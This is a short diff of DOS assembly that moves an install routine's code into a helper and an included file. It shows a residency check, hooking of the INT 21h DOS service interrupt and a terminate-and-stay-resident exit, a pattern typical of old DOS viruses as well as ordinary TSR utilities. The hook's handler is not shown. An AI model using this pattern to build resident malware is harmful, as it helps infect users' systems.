@@ -44,18 +44,10 @@ install:
         int     21h
         cmp     ax, answer
         je      .armed
-        mov     ax, 3521h
-        int     21h
-        mov     [old21], bx
-        mov     [old21 + 2], es
-        mov     ax, 2521h
-        mov     dx, hook21
-        int     21h
-        mov     dx, install + 15
-        mov     cl, 4
-        shr     dx, cl
-        mov     ax, 3100h
-        int     21h
+        call    hook_int21
+        jmp     stay_resident
 .armed:
         mov     ax, 4C00h
         int     21h
+
+%include "resident.inc"
